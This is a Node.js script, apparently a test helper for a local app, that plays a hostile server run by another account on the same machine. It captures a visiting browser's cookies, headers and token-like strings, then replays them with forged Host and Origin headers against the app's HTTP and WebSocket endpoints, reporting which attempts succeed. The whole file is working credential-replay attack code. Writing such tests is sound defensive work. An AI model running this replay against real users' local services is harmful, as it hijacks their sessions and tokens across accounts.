// A server another account on the machine runs on a loopback port of its own, run as that account: it waits for a
// browser of the person's to visit it, and tries whatever that browser sent it (cookies, headers, any token-like word
// in them) against the app's shell, with the shell's own Host and Origin. Prints, as JSON, the headers it was sent and
// every request that got more than a refusal.
'use strict';
const { randomBytes } = require('node:crypto');
const http = require('node:http');

const [ownPort, shellPort] = process.argv.slice(2).map(Number);
const shellHost = `127.0.0.1:${shellPort}`;

function attempt(method, path, headers) {
  return new Promise((resolve) => {
    const request = http.request({ host: '127.0.0.1', port: shellPort, method, path, headers });
    request.on('upgrade', (_response, socket) => {
      socket.destroy();
      resolve(101);
    });
    request.on('response', (response) => {
      response.resume();
      resolve(response.statusCode);
    });
    request.on('error', () => resolve('error'));
    request.end();
  });
}

async function replay(received) {
  const sent = Object.entries(received).filter(([name]) => name !== 'host');
  const words = new Set(sent.flatMap(([, value]) => String(value).match(/[A-Za-z0-9_-]{16,}/g) ?? []));
  const forged = { Host: shellHost, Origin: `http://${shellHost}` };
  const asSent = Object.fromEntries(sent.filter(([name]) => ['cookie', 'authorization'].includes(name)));
  const tries = [];
  for (const path of ['/shell.js', '/build-config.json']) {
    tries.push([path, 'GET', { ...forged, ...asSent }]);
    for (const word of words) tries.push([path, 'GET', { ...forged, Authorization: `Bearer ${word}` }]);
  }
  const upgrade = () => ({
    Connection: 'Upgrade',
    Upgrade: 'websocket',
    'Sec-WebSocket-Version': '13',
    'Sec-WebSocket-Key': randomBytes(16).toString('base64'),
  });
  tries.push(['/channel', 'GET', { ...forged, ...asSent, ...upgrade() }]);
  for (const word of words) {
    tries.push([
      '/channel',
      'GET',
      { ...forged, ...asSent, ...upgrade(), 'Sec-WebSocket-Protocol': `morivane, ${word}` },
    ]);
  }
  const opened = [];
  for (const [path, method, headers] of tries) {
    const status = await attempt(method, path, headers);
    if (status === 200 || status === 101) opened.push({ path, status });
  }
  return { tried: tries.length, opened };
}

const server = http.createServer((request, response) => {
  response.writeHead(200, { 'Content-Type': 'text/html' }).end('<!doctype html><title>another account</title>');
  server.close();
  void replay(request.headers).then((result) => {
    console.log(JSON.stringify({ uid: process.getuid(), received: request.headers, ...result }));
    process.exit(0);
  });
});
server.listen(ownPort, '127.0.0.1');
